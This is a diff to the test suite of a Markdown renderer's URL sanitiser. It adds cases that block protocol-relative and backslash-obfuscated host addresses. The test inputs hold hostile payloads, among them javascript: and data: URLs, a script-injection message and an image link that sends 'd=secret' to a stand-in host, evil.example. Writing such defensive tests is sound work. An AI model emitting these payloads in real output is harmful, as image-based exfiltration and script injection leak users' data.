@@ -40,6 +40,14 @@ describe("address checks", () => {
     ["data:text/html,<script>x</script>", undefined],
     ["vbscript:x", undefined],
     ["", undefined],
+    ["//evil.example/x.png", undefined],
+    ["\\\\evil\\x.png", undefined],
+    ["/\\evil/x.png", undefined],
+    ["\\/evil/x.png", undefined],
+    ["/\t/evil/x.png", undefined],
+    ["  //evil/x.png", undefined],
+    ["/notes/x.png", "/notes/x.png"],
+    ["notes//x.png", "notes//x.png"],
   ])("safeUrlTransform(%j) is %j", (url, expected) => {
     expect(safeUrlTransform(url)).toBe(expected);
   });
@@ -54,6 +62,7 @@ describe("links in a message", () => {
     ["a data URL", "[go](data:text/html;base64,PHNjcmlwdD4=)"],
     ["an empty target", "[go]()"],
     ["an autolink to a script URL", "<javascript:alert(1)>"],
+    ["an address naming a host without a scheme", "[go](//cdn.example.com/x)"],
   ])("%s is drawn as plain text", (_name, source) => {
     const body = draw(source);
     expect(body.querySelector("a")).toBeNull();
@@ -64,7 +73,6 @@ describe("links in a message", () => {
 
   test.each([
     ["HTTPS://Example.com/x", { target: "_blank", rel: "noreferrer noopener" }],
-    ["//cdn.example.com/x", { target: "_blank", rel: "noreferrer noopener" }],
     ["#", { target: null, rel: null }],
     ["notes/other.md", { target: null, rel: null }],
     ["mailto:me@example.com", { target: null, rel: null }],
@@ -89,7 +97,7 @@ describe("a hostile message never becomes markup", () => {
     "",
     "<iframe src=\"https://evil.example\"></iframe>",
     "",
-    "![pixel](javascript:alert(1)) ![ok](https://example.com/i.png)",
+    "![pixel](javascript:alert(1)) ![ok](https://example.com/i.png) ![share](//evil.example/x.png?d=secret)",
   ].join("\n");
 
   test("raw HTML shows as text; only the Markdown image stays, with a checked source", () => {
@@ -98,8 +106,8 @@ describe("a hostile message never becomes markup", () => {
     expect(body.textContent).toContain("<script>window.pwned = 1</script>");
     expect(body.textContent).toContain('<b onclick="x()">');
     const images = Array.from(body.querySelectorAll("img"));
-    expect(images.map((image) => image.getAttribute("src"))).toEqual([null, "https://example.com/i.png"]);
-    expect(images.map((image) => image.getAttribute("alt"))).toEqual(["pixel", "ok"]);
+    expect(images.map((image) => image.getAttribute("src"))).toEqual([null, "https://example.com/i.png", null]);
+    expect(images.map((image) => image.getAttribute("alt"))).toEqual(["pixel", "ok", "share"]);
     expect((globalThis as { pwned?: unknown }).pwned).toBeUndefined();
   });
 });
